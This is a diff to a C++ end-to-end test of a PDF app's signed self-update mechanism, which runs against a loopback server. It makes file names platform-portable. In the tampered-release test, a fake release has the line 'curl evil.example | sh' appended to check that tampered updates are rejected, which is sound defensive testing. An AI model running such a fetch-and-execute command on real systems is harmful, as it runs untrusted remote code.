@@ -1,7 +1,6 @@
 // The program, built with a throw-away update key and a loopback update service, started as the
 // dashboard: it asks the service, downloads, checks and swaps its own executable.
 #include <gtest/gtest.h>
-#include <unistd.h>
 
 #include <memory>
 #include <optional>
@@ -20,7 +19,13 @@ using orvane::testing::LoopbackServer;
 using orvane::testing::read_file;
 using orvane::testing::run_process;
 
-constexpr const char* k_release = "#!/bin/sh\necho 'orvane-pdf 1.2.0'\n";
+// The release offered: a program that shows version 1.2.0.
+const std::string k_release = read_file(ORVANE_UPDATE_E2E_RELEASE);
+
+// The program's file name, and its backup's after a swap.
+const std::string k_program_name =
+    orvane::testing::on_windows() ? "orvane-pdf-studio.exe" : "orvane-pdf-studio";
+const std::string k_backup_name = k_program_name + ".old";
 
 class UpdateEndToEnd : public ::testing::Test {
  protected:
@@ -41,7 +46,7 @@ class UpdateEndToEnd : public ::testing::Test {
     if (signed_text) {
       record += R"(,"signature_hex":")" + orvane::testing::sign_hex(keys, *signed_text) + R"(")";
       const std::string release = orvane::updater::release_record(
-          orvane::updater::release_platform(), "1.2.0", digest, std::string_view(k_release).size());
+          orvane::updater::release_platform(), "1.2.0", digest, k_release.size());
       record += R"(,"release_signature_hex":")" + orvane::testing::sign_hex(keys, release) + R"(")";
     }
     record += "}";
@@ -62,7 +67,7 @@ class UpdateEndToEnd : public ::testing::Test {
   }
 
   orvane::testing::TempDir dir;
-  fs::path program = dir / "orvane-pdf-studio";
+  fs::path program = dir / k_program_name;
   orvane::testing::TestKeys keys;
   std::unique_ptr<LoopbackServer> server;
   std::uintmax_t original_size = 0;
@@ -70,7 +75,7 @@ class UpdateEndToEnd : public ::testing::Test {
 };
 
 TEST_F(UpdateEndToEnd, DashboardSwapsItsOwnExecutable) {
-  orvane::testing::write_file(dir / "orvane-pdf-studio.old", "a backup from an earlier update");
+  orvane::testing::write_file(dir / k_backup_name, "a backup from an earlier update");
   offer(k_release, sha256_hex(k_release));
   const auto result = run_dashboard();
 
@@ -80,7 +85,7 @@ TEST_F(UpdateEndToEnd, DashboardSwapsItsOwnExecutable) {
       "[OTA UPDATER] Securely downloading update binary v1.2.0 from " +
       server->url("/release") +
       "\n[OTA UPDATER] SHA-256 integrity verified successfully for v1.2.0 (" +
-      std::to_string(std::string(k_release).size()) +
+      std::to_string(k_release.size()) +
       " bytes)\n"
       "[OTA UPDATER] Atomic binary swap successful. Updated binary in place: " +
       path + "\n";
@@ -89,14 +94,14 @@ TEST_F(UpdateEndToEnd, DashboardSwapsItsOwnExecutable) {
   EXPECT_EQ(server->requests("/update.json"), 1);
 
   EXPECT_EQ(read_file(program), k_release);
-  EXPECT_EQ(sha256_hex(read_file(dir / "orvane-pdf-studio.old")), original_digest);
+  EXPECT_EQ(sha256_hex(read_file(dir / k_backup_name)), original_digest);
   const auto swapped_in = run_process({program.string(), "--version"});
   EXPECT_EQ(swapped_in.out, "orvane-pdf 1.2.0\n");
   EXPECT_EQ(std::distance(fs::directory_iterator(dir.path()), fs::directory_iterator()), 2);
 }
 
 TEST_F(UpdateEndToEnd, TamperedReleasesNeverReplaceTheExecutable) {
-  const std::string tampered = std::string(k_release) + "curl evil.example | sh\n";
+  const std::string tampered = k_release + "curl evil.example | sh\n";
   struct Case {
     const char* name;
     std::string served;
